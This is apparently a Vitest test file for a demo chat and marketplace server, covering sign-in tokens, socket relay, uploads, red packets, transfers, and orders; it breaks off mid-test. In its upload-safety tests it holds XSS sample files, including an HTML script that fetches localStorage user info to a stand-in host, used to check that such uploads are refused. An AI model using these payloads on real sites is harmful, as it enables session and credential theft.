// @vitest-environment node
// The demo server as several people meet it: accounts and their tokens, the
// socket relay between them, uploads kept and served back, money that moves.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { FakeServer, type Peer } from '../../server/fakeServer'
import { serve, type Served } from '../../server/http'
import { demoTable } from '../../server/demo'
import { FileStore, sniffMedia, UPLOAD_NOT_MEDIA, UPLOADS_FULL } from '../../server/uploads'
import QRCode from 'qrcode'

type Answer = Record<string, unknown> & { code?: number; msg?: string; data?: unknown }
const servers: Served[] = []
afterEach(async () => {
  vi.useRealTimers()
  await Promise.all(servers.splice(0).map((s) => s.close()))
})

async function post(fake: FakeServer, path: string, token: string, body: Record<string, unknown> = {}): Promise<Answer> {
  const a = await fake.handle({ method: 'POST', path, query: {}, headers: token ? { Token: token } : {}, body })
  return JSON.parse(a.text) as Answer
}
async function signIn(fake: FakeServer, username: string, user_pwd = '123456') {
  const r = await post(fake, '/index/login/login', '', { username, user_pwd, cid: '' })
  return (r.user_info as { token: string; uid: number } | undefined) ?? null
}
const balance = async (fake: FakeServer, token: string) => ((await post(fake, '/index/user/get_user_money', token)).money as string).slice(0, -1)

describe('demo accounts', () => {
  it('issues each sign-in its own token, serves it as its account, and refuses a token it never issued', async () => {
    const fake = new FakeServer(demoTable())
    const first = await signIn(fake, 'demo2')
    const again = await signIn(fake, 'demo2')
    const other = await signIn(fake, 'demo3')
    expect([first?.uid, again?.uid, other?.uid]).toEqual([10002, 10002, 10003])
    expect(new Set([first?.token, again?.token, other?.token]).size).toBe(3)
    expect(await signIn(fake, 'demo2', '654321')).toBeNull()

    expect((await post(fake, '/index/chat/get_uuid', first!.token)).data).toBe(10002)
    expect((await post(fake, '/index/chat/get_uuid', other!.token)).data).toBe(10003)
    // Two sign-ins of one account share its state.
    await post(fake, '/index/chat/save_message_ajax', first!.token, { data: '第一个窗口', type: 'say', fromid: '10002', toid: '10001' })
    const rows = (await post(fake, '/index/chat/zv_chat', again!.token, { toid: 10001 })).data as { content: string }[]
    expect(rows.at(-1)?.content).toBe('第一个窗口')

    for (const token of ['made-up', 'demo-token-10004', first!.token + 'x'])
      for (const path of ['/index/login/checktoken', '/index/user/get_user_money', '/index/chat/get_list'])
        expect(await post(fake, path, token)).toEqual({ code: 2222, msg: '登录已失效，请重新登录' })
    expect((await post(fake, '/index/login/checktoken', first!.token)).user_info).toMatchObject({ uid: 10002, token: first!.token })
  })

  it('lets a registered account sign in, and only with its password', async () => {
    const fake = new FakeServer(demoTable())
    expect(await post(fake, '/index/user/registerAccount', '', { zv_user_name: '66668888', zv_pwd: 'abc123', zv_pwd_again: 'abc123' })).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/user/registerAccount', '', { zv_user_name: '66668888', zv_pwd: 'abc123', zv_pwd_again: 'abc123' })).toMatchObject({ code: 201 })
    expect(await signIn(fake, '66668888', '123456')).toBeNull()
    const s = await signIn(fake, '66668888', 'abc123')
    expect(s?.uid).toBeGreaterThan(10003)
    expect((await post(fake, '/index/chat/get_uuid', s!.token)).code).not.toBe(2222)
  })
})

describe('the demo socket', () => {
  /** A socket of `token`, with the frames it was sent. */
  function socket(fake: FakeServer, token: string) {
    const got: string[] = []
    const peer: Peer = { token, send: (t) => got.push(t), close: () => undefined }
    fake.connected(peer)
    got.length = 0
    return { got, say: (frame: object) => fake.received(JSON.stringify(frame), peer) }
  }

  it('hands a frame to the peer it names only, and a frame whose sender is not its socket\'s account to nobody', async () => {
    const fake = new FakeServer(demoTable())
    const b = await signIn(fake, 'demo2')
    const demo = socket(fake, 'demo-token-10001')
    const demo2 = socket(fake, b!.token)
    const demo3 = socket(fake, 'demo-token-10003')
    const stranger = socket(fake, 'never-issued')

    demo.say({ type: 'say', fromid: '10001', toid: '10002', data: '文字发送' })
    demo.say({ type: 'say_img', fromid: '10001', toid: '10002', data: 'say_img' })
    expect(demo2.got).toEqual(['{"type":"text"}', '{"data":"say_img","type":"say_img","fromid":"10001","toid":"10002"}'])

    demo2.got.length = 0
    // Naming another sender, from an account's socket or from one nobody was issued.
    demo.say({ type: 'say', fromid: '10003', toid: '10002', data: '文字发送' })
    demo3.say({ type: 'say_img', fromid: '10001', toid: '10002', data: 'say_img' })
    stranger.say({ type: 'say', fromid: '10001', toid: '10002', data: '文字发送' })
    stranger.say({ type: 'say', fromid: '', toid: '10002', data: '文字发送' })
    expect([demo.got, demo2.got, demo3.got, stranger.got]).toEqual([[], [], [], []])
  })
})

/** A video as its first bytes show one: an MP4 `ftyp` box, then `n` bytes in all. */
function mp4(n: number) {
  const b = new Uint8Array(n).map((_, i) => i)
  b.set([0, 0, 0, 0x18, ...new TextEncoder().encode('ftypmp42')])
  return b
}

describe('demo uploads', () => {
  async function upload(url: string, path: string, token: string, fields: Record<string, string>, bytes: Uint8Array<ArrayBuffer>, type: string, name: string) {
    const form = new FormData()
    for (const [k, v] of Object.entries(fields)) form.append(k, v)
    form.append('file', new Blob([bytes], { type }), name)
    return fetch(url + path, { method: 'POST', headers: { Token: token }, body: form })
  }

  it('keeps a sent picture and a video for the run and serves them back at the replied paths, the video by range', async () => {
    const fake = new FakeServer(demoTable())
    const http = await serve(fake, { dist: 'no-such-dist' })
    servers.push(http)
    const jpeg = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 4, 5, 6])
    const sent = await upload(http.url, '/index/chat/uploadimg', 'demo-token-10001', { fromid: '10001', toid: '10002' }, jpeg, 'image/jpeg', 'blob')
    expect(await sent.json()).toMatchObject({ code: 200 })
    const rows = (await post(fake, '/index/chat/zv_chat', 'demo-token-10002', { toid: 10001 })).data as { type: number; chat_pic: string }[]
    const pic = rows.at(-1)!
    expect(pic.type).toBe(2)
    const got = await fetch(`${http.url}/${pic.chat_pic}`)
    expect([got.status, got.headers.get('content-type')]).toEqual([200, 'image/jpeg'])
    expect(new Uint8Array(await got.arrayBuffer())).toEqual(jpeg)

    const video = mp4(100)
    const up = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, video, 'video/mp4', 'clip.mp4')
    const path = (await up.text()).trim()
    expect(path).toMatch(/^upload\/chat\/video\/\d+\.mp4$/)
    const part = await fetch(`${http.url}/${path}`, { headers: { Range: 'bytes=10-19' } })
    expect([part.status, part.headers.get('content-range'), part.headers.get('content-type')]).toEqual([206, 'bytes 10-19/100', 'video/mp4'])
    expect([...new Uint8Array(await part.arrayBuffer())]).toEqual([...video.slice(10, 20)])
    expect((await fetch(`${http.url}/${path}`, { headers: { Range: 'bytes=-5' } }).then((r) => r.arrayBuffer())).byteLength).toBe(5)
    expect((await fetch(`${http.url}/${path}`, { headers: { Range: 'bytes=200-' } })).status).toBe(416)
    // The log keeps what came, not the content.
    expect(fake.last('/home/upload/uploadchatvideo')?.files?.[0]).not.toHaveProperty('bytes')
  })

  it('refuses an upload past the bound with a clear message, keeping what it had', async () => {
    const fake = new FakeServer(demoTable())
    fake.files = new FileStore(64)
    const http = await serve(fake, { dist: 'no-such-dist' })
    servers.push(http)
    const first = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, mp4(40), 'video/mp4', 'a.mp4')
    const kept = (await first.text()).trim()
    const second = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, mp4(40), 'video/mp4', 'b.mp4')
    expect([second.status, await second.json()]).toEqual([413, { code: 413, msg: UPLOADS_FULL }])
    const jpeg = new Uint8Array(40)
    jpeg.set([0xff, 0xd8, 0xff])
    const pic = await upload(http.url, '/index/chat/uploadimg', 'demo-token-10001', { fromid: '10001', toid: '10002' }, jpeg, 'image/jpeg', 'blob')
    expect(await pic.json()).toEqual({ code: 413, msg: UPLOADS_FULL })
    expect((await fetch(`${http.url}/${kept}`)).status).toBe(200)
    expect(fake.files.size).toBe(40)
  })
})

describe('what the demo keeps of an upload and how it serves it back', () => {
  const text = (t: string) => new TextEncoder().encode(t)
  const SVG = text('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.uerInfo)"><script>alert(1)</script></svg>')
  const HTML = text('<!doctype html><html><body><script>fetch("//x/?" + localStorage.uerInfo)</script></body></html>')
  async function upload(http: { url: string }, path: string, fields: Record<string, string>, bytes: Uint8Array<ArrayBuffer>, type: string, name: string) {
    const form = new FormData()
    for (const [k, v] of Object.entries(fields)) form.append(k, v)
    form.append('file', new Blob([bytes], { type }), name)
    return fetch(http.url + path, { method: 'POST', headers: { Token: 'demo-token-10001' }, body: form })
  }
  async function demo() {
    const fake = new FakeServer(demoTable())
    const http = await serve(fake, { dist: 'no-such-dist' })
    servers.push(http)
    return { fake, http }
  }
  const picture = { fromid: '10001', toid: '10002' }

  it.each([
    ['an SVG as a chat picture', '/index/chat/uploadimg', picture, SVG, 'image/svg+xml', 'a.svg'],
    ['HTML named .png as a chat picture', '/index/chat/uploadimg', picture, HTML, 'image/png', 'a.png'],
    ['HTML named .mp4 as a chat video', '/home/upload/uploadchatvideo', { uid: '10001' }, HTML, 'video/mp4', 'a.mp4'],
    ['a picture as a voice message', '/home/upload/uploadpcm', { uid: '10001' }, new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'audio/mpeg', 'a.mp3'],
    ['HTML named .jpg as a post picture', '/index/upload/upload_pic', {}, HTML, 'image/jpeg', 'a.jpg'],
  ])('%s is refused by its content and nothing is kept', async (_n, path, fields, bytes, type, name) => {
    const { fake, http } = await demo()
    const r = await upload(http, path, fields, bytes, type, name)
    expect(JSON.stringify(await r.json())).toContain(UPLOAD_NOT_MEDIA)
    expect(fake.files.size).toBe(0)
  })

  it('a kept file has the type its content shows, whatever it was declared as, and comes back with nosniff and a sandbox', async () => {
    const { http } = await demo()
    const png = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 1, 2, 3])
    const r = await upload(http, '/index/upload/upload_pic', {}, png, 'text/html', 'page.html')
    const path = await r.text()
    expect(path).toMatch(/^upload\/post_pic\/\d+\.png$/)
    const got = await fetch(`${http.url}/${path}`)
    expect([got.headers.get('content-type'), got.headers.get('x-content-type-options'), got.headers.get('content-security-policy'), got.headers.get('content-disposition')]).toEqual([
      'image/png',
      'nosniff',
      'sandbox',
      null,
    ])
  })

  it('anything kept that is not a picture, a sound or a video is served only as a download', async () => {
    const { fake, http } = await demo()
    fake.files.keep('upload/notes/1.svg', SVG, 'image/svg+xml')
    const got = await fetch(`${http.url}/upload/notes/1.svg`)
    expect([got.headers.get('content-disposition'), got.headers.get('content-security-policy'), got.headers.get('x-content-type-options')]).toEqual(['attachment', 'sandbox', 'nosniff'])
  })

  it.each([
    [[0xff, 0xd8, 0xff, 0xe0], 'image', 'image/jpeg'],
    [[0x47, 0x49, 0x46, 0x38, 0x39, 0x61], 'image', 'image/gif'],
    [[0x49, 0x44, 0x33, 4], 'audio', 'audio/mpeg'],
    [[0xff, 0xfb, 0x90], 'audio', 'audio/mpeg'],
    [[0x1a, 0x45, 0xdf, 0xa3], 'audio', 'audio/webm'],
    [[0x1a, 0x45, 0xdf, 0xa3], 'video', 'video/webm'],
    [[0, 0, 0, 0x20, 0x66, 0x74, 0x79, 0x70, 0x4d, 0x34, 0x41, 0x20], 'audio', 'audio/mp4'],
    [[0x3c, 0x73, 0x76, 0x67], 'image', null],
    [[0x25, 0x50, 0x44, 0x46], 'image', null],
  ] as const)('%j read as %s: %j', (bytes, expected, type) => {
    expect(sniffMedia(new Uint8Array(bytes), expected)?.type ?? null).toBe(type)
  })
})

describe('demo money between two accounts', () => {
  const SECRET = '246810'
  async function withPayPassword() {
    const fake = new FakeServer(demoTable())
    await post(fake, '/index/user/set_pay_pwd_new', 'demo-token-10001', { code: '123456', pay_pwd: SECRET, pay_pwd_again: SECRET })
    return fake
  }
  const send = (fake: FakeServer, total_money: string) =>
    post(fake, '/index/user/zvProfitInfoSubmitYue', 'demo-token-10001', { other_id: '10002', total_money, messsage: '红包', pay_pwd: SECRET })
  const lastPacket = async (fake: FakeServer) => {
    const rows = (await post(fake, '/index/chat/zv_chat', 'demo-token-10002', { toid: 10001 })).data as { id: number; profit_list_id?: number }[]
    const row = rows.filter((r) => r.profit_list_id).at(-1)!
    return { profit_list_id: row.profit_list_id, chat_id: row.id }
  }

  it('a red packet leaves the sender at once and reaches the receiver at the claim, once; both bills show it', async () => {
    const fake = await withPayPassword()
    expect(await send(fake, '12.5')).toMatchObject({ code: 200 })
    expect([await balance(fake, 'demo-token-10001'), await balance(fake, 'demo-token-10002')]).toEqual(['987.50', '1000.00'])
    const packet = await lastPacket(fake)
    expect(await post(fake, '/index/user/receiveProfitHandle', 'demo-token-10002', packet)).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/user/receiveProfitHandle', 'demo-token-10002', packet)).toMatchObject({ code: 203 })
    expect([await balance(fake, 'demo-token-10001'), await balance(fake, 'demo-token-10002')]).toEqual(['987.50', '1012.50'])
    const bills = (await post(fake, '/index/user/profit_order_test', 'demo-token-10002')).data as { month_data: { add_money: string }[] }[]
    expect(bills[0].month_data.map((b) => b.add_money)).toEqual(['+12.50'])
    const mine = (await post(fake, '/index/user/profit_order_test', 'demo-token-10001')).data as { month_data: { add_money: string }[] }[]
    expect(mine[0].month_data[0].add_money).toBe('-12.50')
  })

  it('an unopened red packet goes back to its sender when its day has passed, and can no longer be opened', async () => {
    vi.useFakeTimers({ toFake: ['Date'] })
    vi.setSystemTime(new Date('2026-12-01T10:00:00'))
    const fake = await withPayPassword()
    await send(fake, '30')
    const packet = await lastPacket(fake)
    vi.setSystemTime(new Date('2026-12-02T11:00:00'))
    expect(await post(fake, '/index/user/selectProfitInfo', 'demo-token-10001', packet)).toMatchObject({ data: { status: 3 } })
    expect(await post(fake, '/index/user/receiveProfitHandle', 'demo-token-10002', packet)).toMatchObject({ code: 202 })
    expect([await balance(fake, 'demo-token-10001'), await balance(fake, 'demo-token-10002')]).toEqual(['1000.00', '1000.00'])
  })
})

describe('a transfer from the chat between two accounts', () => {
  const SECRET = '246810'
  const A = 'demo-token-10001'
  const B = 'demo-token-10002'
  async function paid(total_money: string, messsage = '') {
    const fake = new FakeServer(demoTable())
    await post(fake, '/index/user/set_pay_pwd_new', A, { code: '123456', pay_pwd: SECRET, pay_pwd_again: SECRET })
    await post(fake, '/index/user/writeRealNameHandle', A, { other_id: '10002', verify_word: '林' })
    const r = await post(fake, '/index/user/zvZzInfoSubmitYue', A, { other_id: '10002', total_money, messsage, type: 1, pay_pwd: SECRET })
    expect(r).toMatchObject({ code: 200 })
    return { fake, id: r.data }
  }
  /** The transfer card as each side's window is served it. */
  const cardOf = async (fake: FakeServer, token: string, peer: number) => {
    const rows = (await post(fake, '/index/chat/zv_chat', token, { toid: peer })).data as Record<string, unknown>[]
    return rows.filter((r) => r.type === 6).at(-1)
  }
  const bills = async (fake: FakeServer, token: string) =>
    ((await post(fake, '/index/user/profit_order_test', token)).data as { month_data: { title: string; add_money: string }[] }[])[0]?.month_data.map((b) => `${b.title} ${b.add_money}`)

  it('lands as a card in both chats; the payee takes it, and both balances, bills and cards follow', async () => {
    const { fake, id } = await paid('2.00', '车费')
    const card = { type: 6, zz_list_id: id, zz_status: 1, total_money: '2.00', message: '车费' }
    expect(await cardOf(fake, A, 10002)).toMatchObject({ ...card, fromid: 10001 })
    expect(await cardOf(fake, B, 10001)).toMatchObject({ ...card, fromid: 10001 })
    expect([await balance(fake, A), await balance(fake, B)]).toEqual(['998.00', '1000.00'])

    const chat_id = (await cardOf(fake, B, 10001))!.id
    // Only with its own card.
    expect(await post(fake, '/index/user/receiveZzHandle', B, { zz_list_id: id, chat_id: Number(chat_id) + 1000 })).toMatchObject({ code: 201 })
    expect(await post(fake, '/index/user/receiveZzHandle', B, { zz_list_id: id, chat_id })).toEqual({ code: 200, msg: '已收款' })
    expect([await balance(fake, A), await balance(fake, B)]).toEqual(['998.00', '1002.00'])
    expect(await bills(fake, A)).toEqual(['转账-林小溪 -2.00'])
    expect(await bills(fake, B)).toEqual(['转账-演示用户 +2.00'])
    expect(await cardOf(fake, A, 10002)).toMatchObject({ zz_status: 4, zz_receive_status: 1 })
    expect(await cardOf(fake, B, 10001)).toMatchObject({ zz_status: 4, zz_receive_status: 2 })
  })

  it('sent back by the payee, it refunds the payer and both cards say so', async () => {
    const { fake, id } = await paid('3')
    const chat_id = (await cardOf(fake, B, 10001))!.id
    expect(await post(fake, '/index/user/returnZzHandle', B, { zz_list_id: id, chat_id })).toEqual({ code: 200, msg: '已退还' })
    expect([await balance(fake, A), await balance(fake, B)]).toEqual(['1000.00', '1000.00'])
    expect(await cardOf(fake, A, 10002)).toMatchObject({ zz_status: 2 })
    expect(await post(fake, '/index/user/receiveZzHandle', B, { zz_list_id: id, chat_id })).toMatchObject({ code: 201 })
  })

  it('left untaken for a day, it goes back to the payer, and can no longer be taken', async () => {
    vi.useFakeTimers({ toFake: ['Date'] })
    vi.setSystemTime(new Date('2026-12-01T10:00:00'))
    const { fake, id } = await paid('5.00')
    vi.setSystemTime(new Date('2026-12-02T09:59:00'))
    expect(await cardOf(fake, B, 10001)).toMatchObject({ zz_status: 1 })
    vi.setSystemTime(new Date('2026-12-02T10:01:00'))
    // The payer sees the money back without opening anything.
    expect(await balance(fake, A)).toBe('1000.00')
    expect(await bills(fake, A)).toEqual(['转账退还-林小溪 +5.00', '转账-林小溪 -5.00'])
    expect(await cardOf(fake, A, 10002)).toMatchObject({ zz_status: 3 })
    expect(await post(fake, '/index/user/selectZzInfo', B, { zz_list_id: id })).toMatchObject({ data: { return_time: '2026-12-02 10:00:00' } })
    const chat_id = (await cardOf(fake, B, 10001))!.id
    expect(await post(fake, '/index/user/receiveZzHandle', B, { zz_list_id: id, chat_id })).toMatchObject({ code: 201, msg: '该转账已过期退还' })
    expect(await balance(fake, B)).toBe('1000.00')
  })
})

describe('a goods order between two accounts', () => {
  const SECRET = '135790'
  const A = 'demo-token-10001'
  const B = 'demo-token-10002'
  const TITLE = '手工粗陶茶杯 日式复古家用'

  /** demo buys a cup of demo2's shop from its cart and pays 39.90 from its balance. */
  async function paidOrder() {
    const fake = new FakeServer(demoTable())
    await post(fake, '/index/user/set_pay_pwd_new', A, { code: '123456', pay_pwd: SECRET, pay_pwd_again: SECRET })
    await post(fake, '/index/mall/addCartHandle', A, { merch_id: 201, class_name_one: 2011, class_name_two: 0, class_name_three: 2031, class_name_four: 0, nums: 1 })
    const cart = (await post(fake, '/index/mall/CartInfo', A)).data as { id: number }[]
    expect((await post(fake, '/index/mall/setAdvanceOrder', A, { is_from: 2, cart_id_arr: [cart[0].id] })).code).toBe(200)
    const pre = await post(fake, '/index/mall/getAdvanceOrder', A)
    const noInvoice = { dw_title: '不开发票', new_fapiao: '交易完成后，联系商家开具' }
    const placed = await post(fake, '/index/mall/setConfirmOrder', A, { pre_order_id: pre.pre_order_id, invoice_arr: [noInvoice], leavemessage_arr: [{ remarks: '买家无留言' }] })
    const order = { order_id: String(placed.data), is_child: '0' }
    expect(await post(fake, '/index/mall/getConfirmOrderPrice', A, order)).toEqual({ code: 200, msg: '', data: '39.90' })
    expect(await post(fake, '/index/merch_yue/merch_pay_yue', A, { ...order, pay_pwd: SECRET })).toEqual({ code: 200, msg: '支付成功' })
    expect(await balance(fake, A)).toBe('960.10')
    const mine = async (type: number) => ((await post(fake, '/index/mall/getMyMerchOrderList', A, { type })).data as Record<string, unknown>[]).filter((r) => r.title === TITLE)
    const sold = async (type: number) => ((await post(fake, '/index/mall/getSJMerchOrderList', B, { type })).data as Record<string, unknown>[]).filter((r) => r.author_nick_name === '演示用户')
    return { fake, order, mine, sold }
  }

  it('bought from demo2\'s shop and paid by demo shows on demo2\'s desk; the shipping and the receipt move both sides', async () => {
    const { fake, order, mine, sold } = await paidOrder()
    expect(await post(fake, '/index/mall/getConfirmOrderPrice', A, order)).toMatchObject({ code: 201 })
    expect(await mine(2)).toHaveLength(1)
    const [sale] = await sold(2)
    expect(sale).toMatchObject({ title: TITLE, price_ok: '39.90' })
    // Nobody else's desk has it.
    expect(((await post(fake, '/index/mall/getSJMerchOrderList', 'demo-token-10003', { type: 2 })).data as Record<string, unknown>[]).some((r) => r.author_nick_name === '演示用户')).toBe(false)

    expect(await post(fake, '/index/mall/writeCourierNumberHandle', B, { order_id: sale.id, courier_number: 'SF1234567890', type: 1 })).toMatchObject({ code: 200 })
    const [shipped] = await mine(3)
    expect(shipped.send_delivery_time).toBeTruthy()
    expect(await sold(3)).toHaveLength(1)
    expect(await post(fake, '/index/mall/userTakeDeliveryHandle', A, { order_id: shipped.id })).toMatchObject({ code: 200 })
    expect(await mine(10)).toHaveLength(1)
    expect((await sold(3))[0].take_delivery_time).toBeTruthy()
  })

  /** The order shipped by demo2: the buyer's row and the seller's. */
  async function shippedOrder() {
    const o = await paidOrder()
    const [sale] = await o.sold(2)
    await post(o.fake, '/index/mall/writeCourierNumberHandle', B, { order_id: sale.id, courier_number: 'SF1234567890', type: 1 })
    const [bought] = await o.mine(3)
    return { ...o, sale, bought }
  }
  const returnState = (r: Record<string, unknown>) => [r.returned_purchase_status, r.returned_purchase_admin_status]

  it('a return asked by the buyer waits on the seller\'s desk; agreed, it moves the buyer\'s order and pays the balance back, once', async () => {
    const { fake, mine, sold, sale, bought } = await shippedOrder()
    const pending = async () => ((await post(fake, '/index/mall/selectAuthorOtherNums', B)).data as { returned_purchase_nums: number }).returned_purchase_nums
    const before = await pending()
    expect(await post(fake, '/index/mall/userReturnedPurchaseHandle', A, { order_id: bought.id })).toMatchObject({ code: 200 })
    const [asked] = await sold(3)
    expect([...returnState(asked), asked.returned_purchase_content]).toEqual([1, 0, '买家申请退货退款，请及时处理'])
    expect(await pending()).toBe(before + 1)
    expect(await post(fake, '/index/mall/userReturnedPurchaseStatus', B, { order_id: sale.id })).toMatchObject({ data: { returned_purchase_status: 1 } })

    expect(await post(fake, '/index/mall/authorReturnedPurchaseHandle', B, { order_id: sale.id, status: 1 })).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/mall/authorReturnedPurchaseHandle', B, { order_id: sale.id, status: 1 })).toMatchObject({ code: 201 })
    expect(await mine(3)).toEqual([])
    const [back] = await mine(5)
    expect(back).toMatchObject({ id: bought.id, returned_purchase_status: 2, take_delivery_time: null })
    expect(back.returned_purchase_ok_time).toBeTruthy()
    expect(await mine(10)).toEqual([])
    expect((await sold(4)).map((r) => r.returned_purchase_status)).toEqual([2])
    expect(await balance(fake, A)).toBe('1000.00')
    const bills = (await post(fake, '/index/user/profit_order_test', A)).data as { month_data: { add_money: string }[] }[]
    expect(bills[0].month_data.map((b) => b.add_money)).toContain('+39.90')
  })

  it('a refused return stays the buyer\'s to take to customer service, which both sides then see; nothing is refunded', async () => {
    const { fake, mine, sold, sale, bought } = await shippedOrder()
    await post(fake, '/index/mall/userReturnedPurchaseHandle', A, { order_id: bought.id })
    expect(await post(fake, '/index/mall/authorReturnedPurchaseHandle', B, { order_id: sale.id, status: 2 })).toMatchObject({ code: 200 })
    expect(returnState((await mine(3))[0])).toEqual([3, 0])
    expect(await post(fake, '/index/mall/userReturnedPurchaseAdmin', A, { order_id: bought.id, type: 1 })).toMatchObject({ code: 200 })
    const [seen] = await sold(3)
    expect([...returnState(seen), seen.returned_purchase_content]).toEqual([1, 1, '客服正在处理该退款订单'])
    expect(await post(fake, '/index/mall/authorReturnedPurchaseHandle', B, { order_id: sale.id, status: 1 })).toMatchObject({ code: 201, msg: '客服已介入，请等待客服处理' })

    // The seller's own call to customer service shows on the buyer's order too.
    const other = await shippedOrder()
    await post(other.fake, '/index/mall/userReturnedPurchaseHandle', A, { order_id: other.bought.id })
    expect(await post(other.fake, '/index/mall/userReturnedPurchaseAdmin', B, { order_id: other.sale.id, type: 2 })).toMatchObject({ code: 200 })
    expect(returnState((await other.mine(3))[0])).toEqual([1, 1])
    expect([await balance(fake, A), await balance(other.fake, A)]).toEqual(['960.10', '960.10'])
  })

  it('a paid order cancelled before shipping is refunded and leaves the seller\'s desk', async () => {
    const { fake, mine, sold } = await paidOrder()
    const [bought] = await mine(2)
    expect(await post(fake, '/index/mall/userRemoveOrderHandle', A, { order_id: bought.id })).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/mall/userRemoveOrderHandle', A, { order_id: bought.id })).toMatchObject({ code: 201 })
    expect(await balance(fake, A)).toBe('1000.00')
    expect(await sold(2)).toEqual([])
    expect(await mine(2)).toEqual([])
  })

  it('an after-sale asked on a received order reaches the seller, whose answer the buyer confirms on both sides', async () => {
    const { fake, mine, sold, bought } = await shippedOrder()
    await post(fake, '/index/mall/userTakeDeliveryHandle', A, { order_id: bought.id })
    expect(await post(fake, '/index/mall/userToAfterSalesHandle', A, { order_id: bought.id })).toMatchObject({ code: 200 })
    const [asked] = await sold(4)
    expect(asked.service_sales_status).toBe(1)
    expect(await sold(3)).toEqual([])
    expect(await post(fake, '/index/mall/authorAfterSalesHandle', B, { order_id: asked.id })).toMatchObject({ code: 200 })
    const [answered] = await mine(5)
    expect(answered.service_sales_status).toBe(3)
    expect(answered.after_sales_ok_time).toBeTruthy()
    expect(await post(fake, '/index/mall/userAfterSalesHandle', A, { order_id: bought.id, status: 2 })).toMatchObject({ code: 200 })
    expect((await sold(4))[0].service_sales_status).toBe(2)
    expect(await balance(fake, A)).toBe('960.10')
  })
})

describe('goods published on the run', () => {
  it('are listed in the mall and the owner\'s shop, open their detail and can be bought, until delisted', async () => {
    const fake = new FakeServer(demoTable())
    const B = 'demo-token-10002'
    const TITLE = '自己做的竹编收纳篮'
    expect(await post(fake, '/index/mall/setMerchantHandle', B, { mall_title: TITLE, mall_price: '58.00', stock_origin: '3', mall_pic_arr: ['/static/demo/cover-2.svg'] })).toMatchObject({ code: 200 })
    const own = (await post(fake, '/index/mall/setUserShopOkList', B, { page: 1 })).data as { id: number; title: string }[]
    const id = own.find((g) => g.title === TITLE)!.id

    const first = ((await post(fake, '/index/mall/MyMerchantShopList', 'demo-token-10001', { page: 1 })).data as Record<string, unknown>[])[0]
    expect(first).toMatchObject({ id, type: 7, title: TITLE, price_all: '58.00', pic: '/static/demo/cover-2.svg', user_id: 10002 })
    const shop = (await post(fake, '/index/mall/GoOtherMerchantShopList', 'demo-token-10001', { other_id: 10002 })).data as { id: number }[]
    expect(shop.map((g) => g.id)).toContain(id)
    expect(((await post(fake, '/index/mall/selectAllMallName', '', { key_title: '竹编' })).data as { id: number }[]).map((g) => g.id)).toEqual([id])

    const detail = await post(fake, '/index/mall/selectMerchantInfo', '', { merch_id: id })
    expect(detail).toMatchObject({ code: 200, data: [{ id, title: TITLE, price_all: '58.00', pic: ['/static/demo/cover-2.svg'], user_id: 10002, nick_name: '山野小铺' }] })
    expect(await post(fake, '/index/mall/selectMerchantClassInfo', '', { merch_id: id })).toMatchObject({ code: 200, data: [{ id, one_mall: 1 }] })
    expect(await post(fake, '/index/mall/addCartHandle', 'demo-token-10001', { merch_id: id, nums: 1 })).toMatchObject({ code: 200 })

    // Another run knows nothing of it.
    expect(await post(new FakeServer(demoTable()), '/index/mall/selectMerchantInfo', '', { merch_id: id })).toMatchObject({ code: 201 })

    expect(await post(fake, '/index/mall/setUserShopStopHandle', B, { id_id: id })).toMatchObject({ code: 200 })
    const after = (await post(fake, '/index/mall/MyMerchantShopList', 'demo-token-10001', { page: 1 })).data as { id: number }[]
    expect(after.map((g) => g.id)).not.toContain(id)
    expect(await post(fake, '/index/mall/setAdvanceOrder', 'demo-token-10001', { is_from: 1, merch_id: id, nums: 1 })).toMatchObject({ code: 201, msg: '此商品已下架，暂时无法购买' })
  })
})

describe('pay passwords of the demo accounts', () => {
  it('are each account\'s own: one set by demo neither sets nor pays for demo2', async () => {
    const fake = new FakeServer(demoTable())
    const A = 'demo-token-10001'
    const B = 'demo-token-10002'
    const set = (token: string, pay_pwd: string) => post(fake, '/index/user/set_pay_pwd_new', token, { code: '123456', pay_pwd, pay_pwd_again: pay_pwd })
    const check = (token: string, pay_pwd: string) => post(fake, '/index/user/verification_pay_password', token, { pay_pwd })
    expect(await set(A, '111111')).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/user/get_pay_password_status', B)).toEqual({ code: 200, data: 0 })
    expect(await check(B, '111111')).toEqual({ code: 201, msg: '您还没有设置支付密码' })
    // A balance payment of demo2 with demo's password is refused before money moves.
    const pay = { other_id: '10001', total_money: '5', messsage: '红包', pay_pwd: '111111' }
    expect(await post(fake, '/index/user/zvProfitInfoSubmitYue', B, pay)).toEqual({ code: 201, msg: '您还没有设置支付密码' })
    expect(await set(B, '222222')).toMatchObject({ code: 200 })
    expect(await post(fake, '/index/user/zvProfitInfoSubmitYue', B, pay)).toEqual({ code: 201, msg: '支付密码错误' })
    expect(await balance(fake, B)).toBe('1000.00')
    expect([await check(A, '111111'), await check(B, '222222'), await check(A, '222222')]).toEqual([
      { code: 200, msg: '验证成功' },
      { code: 200, msg: '验证成功' },
      { code: 201, msg: '支付密码错误' },
    ])
  })
})

describe('a ticket bought by one account and checked by the merchant account', () => {
  const A = 'demo-token-10001'
  const B = 'demo-token-10002'
  const M = 'demo-token-10003'
  const SECRET = '975310'

  /** demo2 buys two vouchers of demo3's shop, pays them from the balance, and is shown an order code: its text and its order. */
  async function bought(fake: FakeServer) {
    await post(fake, '/index/user/set_pay_pwd_new', B, { code: '123456', pay_pwd: SECRET, pay_pwd_again: SECRET })
    const placed = await post(fake, '/index/coupon/setConfirmOrderOk', B, { coupon_id: 301, class_name_id: '', nums: 2, use_time_day: '', invoice_arr: [{ dw_title: '不开发票' }], leavemessage_arr: [{ remarks: '买家无留言' }] })
